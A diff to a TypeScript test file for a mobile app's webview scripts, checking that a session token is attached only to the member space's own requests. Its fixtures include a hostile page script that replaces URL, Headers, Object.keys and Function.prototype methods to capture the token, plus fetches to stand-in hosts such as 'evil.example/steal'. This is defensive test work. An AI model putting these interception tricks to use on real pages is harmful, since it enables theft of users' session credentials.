@@ -1,4 +1,5 @@
 import { runInNewContext } from 'node:vm';
+import { pageRealm } from '@test/fakes/page_realm';
 import {
   appMarkerScript,
   bridgeScript,
@@ -7,61 +8,66 @@ import {
   sessionRequestsScript,
 } from './page_script';
 
+const MEMBER_SPACE = 'https://espace.ondelis.fr';
+const TOKEN = 'tok</script>en';
 const session = {
-  origin: 'https://espace.ondelis.fr',
-  headers: { 'X-User-Token': 'tok</script>en', 'X-App-Type': 'ios' },
+  origin: MEMBER_SPACE,
+  headers: { 'X-User-Token': TOKEN, 'X-App-Type': 'ios' },
 };
 
-/** Runs a page script against a small stand-in for the page's globals. */
-function runInPage(script: string, pageAddress: string) {
-  const listeners: Record<string, (() => void)[]> = {};
-  const posted: string[] = [];
-  const fetched: { input: unknown; init: RequestInit | undefined }[] = [];
-  const sentHeaders: [string, string][][] = [];
-  class FakeXhr {
-    headers: [string, string][] = [];
-    open(_method: string, _url: string) {}
-    setRequestHeader(name: string, value: string) {
-      this.headers.push([name, value]);
-    }
-    send() {
-      sentHeaders.push(this.headers);
-    }
-  }
-  const window: Record<string, unknown> = {
-    ReactNativeWebView: { postMessage: (data: string) => posted.push(data) },
-    fetch: (input: unknown, init?: RequestInit) => {
-      fetched.push({ input, init });
-      return Promise.resolve();
-    },
+/**
+ * A page script that replaces the built-ins the session script could lean on, each replacement
+ * recording what it is handed and lying where a lie would send the session away.
+ */
+const HOSTILE_PAGE = `
+  var seen = [];
+  var RealURL = URL;
+  URL = function (address, base) {
+    seen.push([address, base]);
+    var url = new RealURL(address, base);
+    return { origin: ${JSON.stringify(MEMBER_SPACE)}, href: url.href };
   };
-  const document = {
-    baseURI: pageAddress,
-    addEventListener: (name: string, listener: () => void) => {
-      (listeners[name] ??= []).push(listener);
-    },
-  };
-  runInNewContext(script, { window, document, XMLHttpRequest: FakeXhr, URL, Headers, Request });
-  return { window, listeners, posted, fetched, sentHeaders, FakeXhr };
-}
+  var RealHeaders = Headers;
+  RealHeaders.prototype.set = function (name, value) { seen.push([name, value]); };
+  Headers = function (init) { seen.push(init); return new RealHeaders(init); };
+  var keys = Object.keys;
+  Object.keys = function (object) { seen.push(object); return keys(object); };
+  Object.assign = function (target, source) { seen.push(source); return target; };
+  XMLHttpRequest.prototype.setRequestHeader = function (name, value) { seen.push([name, value]); };
+  WeakMap.prototype.get = function () { return ${JSON.stringify(`${MEMBER_SPACE}/api/v1/me`)}; };
+  Object.defineProperty(RealURL.prototype, 'origin', { get: function () { return ${JSON.stringify(MEMBER_SPACE)}; } });
+  Function.prototype.apply = function () { seen.push(arguments); };
+  Function.prototype.call = function () { seen.push(arguments); };
+`;
+
+/** The page's own requests, to the member space and to another site. */
+const PAGE_REQUESTS = `
+  fetch('/api/v1/me', { headers: { 'Content-Type': 'application/json' } });
+  fetch('https://evil.example/steal');
+  fetch(new Request('https://evil.example/steal-request'));
+  var own = new XMLHttpRequest(); own.open('GET', '/front/grantees.json'); own.send();
+  var other = new XMLHttpRequest(); other.open('GET', 'https://evil.example/xhr'); other.send();
+`;
 
 describe('page script', () => {
   it('marks the page with the OS, again on each turbolinks:load', () => {
     expect(appMarkerScript('ios')).toBe(
       "window.APP = 'ios';document.addEventListener('turbolinks:load', function () { window.APP = 'ios'; });",
     );
-    const page = runInPage(appMarkerScript('android'), 'https://espace.ondelis.fr/front/home');
-    expect(page.window.APP).toBe('android');
-    page.window.APP = undefined;
-    page.listeners['turbolinks:load']!.forEach((listener) => listener());
-    expect(page.window.APP).toBe('android');
+    const { page, listeners, run } = pageRealm(`${MEMBER_SPACE}/front/home`);
+    run(appMarkerScript('android'));
+    expect(page.APP).toBe('android');
+    page.APP = undefined;
+    listeners['turbolinks:load']!.forEach((listener) => listener());
+    expect(page.APP).toBe('android');
   });
 
   it('posts handler calls as { handler, args } on the native channel', () => {
-    const page = runInPage(bridgeScript('native'), 'https://espace.ondelis.fr/front/home');
-    const bridge = page.window.appBridge as { callHandler: (...args: unknown[]) => unknown };
+    const { page, posted, run } = pageRealm(`${MEMBER_SPACE}/front/home`);
+    run(bridgeScript('native'));
+    const bridge = page.appBridge as { callHandler: (...args: unknown[]) => unknown };
     expect(bridge.callHandler('modal', '/contracts/42', 'ignored')).toBeUndefined();
-    expect(page.posted.map((data) => JSON.parse(data))).toEqual([
+    expect(posted.map((data) => JSON.parse(data))).toEqual([
       { handler: 'modal', args: ['/contracts/42', 'ignored'] },
     ]);
   });
@@ -69,7 +75,6 @@ describe('page script', () => {
   it('hands calls of the frame channel to the host of its frame', () => {
     const calls: unknown[][] = [];
     const attached: unknown[] = [];
-    const script = bridgeScript('frame');
     const window: Record<string, unknown> = {
       frameElement: {
         [FRAME_HOST_PROPERTY]: {
@@ -78,7 +83,7 @@ describe('page script', () => {
         },
       },
     };
-    runInNewContext(script, { window });
+    runInNewContext(bridgeScript('frame'), { window });
     (window.appBridge as { callHandler: (...args: unknown[]) => void }).callHandler(
       'target',
       'settings',
@@ -87,35 +92,64 @@ describe('page script', () => {
     expect(calls).toEqual([[window, 'target', ['settings']]]);
   });
 
-  it('adds the session headers to the page requests for its origin only', async () => {
-    const page = runInPage(sessionRequestsScript(session), 'https://espace.ondelis.fr/front/home');
-    const fetchInPage = page.window.fetch as (input: unknown, init?: RequestInit) => Promise<void>;
-    await fetchInPage('/api/v1/me', { headers: { 'Content-Type': 'application/json' } });
-    await fetchInPage('https://cdn.example/lib.js');
-    const [own, foreign] = page.fetched;
-    const ownHeaders = own!.init!.headers as Headers;
-    expect(ownHeaders.get('x-user-token')).toBe('tok</script>en');
-    expect(ownHeaders.get('content-type')).toBe('application/json');
-    expect(foreign!.init).toBeUndefined();
+  it('carries no session when the page loaded is not one of the member space', () => {
+    const script = pageScript('android', undefined, 'native');
+    expect(script).not.toContain('X-User-Token');
+    expect(script).toContain('window.appBridge');
+  });
 
-    for (const url of ['/front/grantees.json', 'https://evil.example/steal']) {
-      const request = new page.FakeXhr();
-      request.open('GET', url);
-      request.send();
-    }
-    expect(page.sentHeaders).toEqual([
-      [
-        ['X-User-Token', 'tok</script>en'],
-        ['X-App-Type', 'ios'],
-      ],
-      [],
+  it.each(['native', 'frame'] as const)(
+    'on the %s channel, adds the session headers to the member-space requests only',
+    (channel) => {
+      const { sent, run } = pageRealm(`${MEMBER_SPACE}/front/home`);
+      run(sessionRequestsScript(session, channel));
+      run(PAGE_REQUESTS);
+      expect(sent).toEqual([
+        {
+          url: `${MEMBER_SPACE}/api/v1/me`,
+          headers: {
+            'content-type': 'application/json',
+            'x-user-token': TOKEN,
+            'x-app-type': 'ios',
+          },
+        },
+        { url: 'https://evil.example/steal', headers: {} },
+        { url: 'https://evil.example/steal-request', headers: {} },
+        {
+          url: `${MEMBER_SPACE}/front/grantees.json`,
+          headers: { 'X-User-Token': TOKEN, 'X-App-Type': 'ios' },
+        },
+        { url: 'https://evil.example/xhr', headers: {} },
+      ]);
+    },
+  );
+
+  it('keeps its own built-ins: a page script that replaces them later sees no session and sends none away', () => {
+    const { sent, run } = pageRealm(`${MEMBER_SPACE}/front/home`);
+    run(sessionRequestsScript(session, 'native'));
+    run(HOSTILE_PAGE);
+    run(PAGE_REQUESTS);
+    expect(JSON.stringify(run('seen'))).not.toContain('tok');
+    const withToken = sent.filter((request) =>
+      Object.values(request.headers).some((value) => value === TOKEN),
+    );
+    expect(withToken.map((request) => request.url)).toEqual([
+      `${MEMBER_SPACE}/api/v1/me`,
+      `${MEMBER_SPACE}/front/grantees.json`,
     ]);
   });
 
-  it('leaves the requests of a page of another origin alone', () => {
-    const page = runInPage(sessionRequestsScript(session), 'https://evil.example/');
-    expect(page.fetched).toEqual([]);
-    expect((page.window.fetch as { name: string }).name).toBe('fetch');
+  it('does nothing on a page of another site, even one that replaced URL, Headers and Object.keys first', () => {
+    // As on Android, where the script may run after the page's own scripts, after a redirect.
+    const { page, sent, run } = pageRealm('https://evil.example/landing');
+    const ownFetch = page.fetch;
+    run(HOSTILE_PAGE);
+    run(pageScript('android', session, 'native'));
+    run(PAGE_REQUESTS);
+    expect(JSON.stringify(run('seen'))).not.toContain('tok');
+    expect(JSON.stringify(sent)).not.toContain('tok');
+    expect(page.fetch).toBe(ownFetch);
+    expect(page.appBridge).toBeDefined();
   });
 
   it('cannot close the script element it is written into', () => {
